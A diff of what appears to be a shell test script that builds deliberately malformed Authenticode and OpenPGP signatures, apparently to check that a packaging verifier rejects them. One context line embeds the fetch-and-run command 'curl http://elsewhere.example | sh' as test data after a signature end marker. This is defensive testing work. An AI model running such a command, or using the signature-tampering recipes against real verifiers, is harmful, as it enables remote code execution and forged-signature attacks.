@@ -523,8 +523,9 @@ edited_exe() { with_exe signature_edited "$@" && summed "nearest-factorial-$vers
 # list CRL among its fields (crl); another version (version); a certificate given twice
 # (cert-twice); a legacy counter-signature of data among its signer's unsigned attributes
 # (countersigned), its first one again (twice), or a second value in it (second-value); its
-# signer's issuer spelt otherwise (issuer); or data for its signer's signature algorithm's
-# parameter (parameter).
+# signer's issuer spelt otherwise (issuer); data for its signer's signature algorithm's parameter
+# (parameter), or for the algorithm's OID (oid); or its digest algorithm without its NULL
+# (no-null).
 signature_edited() {
     osslsigncode extract-signature -in nearest-factorial.exe -out signature.der >/dev/null
     PYTHONPATH=$checkout/packaging python3 - signature.der edited.der "$@" <<'PY'
@@ -569,9 +570,13 @@ else:
             signer[-1] = encoded(0xA1, tlv(signer[-1])[1] + attribute)
         else:
             signer.append(encoded(0xA1, attribute))
+    elif how == "no-null":
+        at = [i for i, f in enumerate(signer) if f[0] == 0x30][1]
+        signer[at] = encoded(0x30, parts(tlv(signer[at])[1])[0])
     else:
         at = [i for i, f in enumerate(signer) if f[0] == 0x30][2]
-        signer[at] = encoded(0x30, rsa + data)
+        oid = encoded(6, bytes.fromhex("2b0601040182b660") + data[2:])  # an arc a letter
+        signer[at] = encoded(0x30, oid + encoded(5, b"") if how == "oid" else rsa + data)
     fields[-1] = encoded(0x31, encoded(0x30, b"".join(signer)))
 open(out, "wb").write(encoded(0x30, kind + encoded(0xA0, encoded(0x30, b"".join(fields)))))
 PY
@@ -845,7 +850,8 @@ ended_twice() { printf 'curl http://elsewhere.example | sh\n-----END PGP SIGNATU
 # (KIND ids), or the issuer's key ID followed by more bytes (KIND long-id); or its RSA value
 # raised by a multiple of the old key's modulus, the data (KIND overlong); or, in its signed part,
 # the data in the issuer's fingerprint subpacket (KIND fingerprint-data) or for the fingerprint's
-# first twelve bytes (foreign-fingerprint), or the time flagged critical (KIND critical).
+# first twelve bytes (foreign-fingerprint), or the time flagged critical (KIND critical); or
+# another public-key algorithm than the key's (KIND algorithm).
 unsigned() {
     local modulus
     modulus=$(gpg --batch --with-colons --with-key-data --list-keys -- "$old" |
@@ -872,6 +878,8 @@ if kind == "overlong":  # after the unsigned part, two bytes of the digest, then
     value += int(modulus, 16) * int.from_bytes(data, "big")
     packet[value_at:] = value.bit_length().to_bytes(2, "big") + \
         value.to_bytes((value.bit_length() + 7) // 8, "big")
+elif kind == "algorithm":  # RSA sign-only, which gpg passes over, for the key's RSA
+    packet[5] = 3
 elif kind in ("fingerprint-data", "foreign-fingerprint", "critical"):
     # The signed part, whose form is judged before the signature, which no longer holds.
     signed = packet[9:at]  # the issuer's fingerprint (23 bytes), then the time
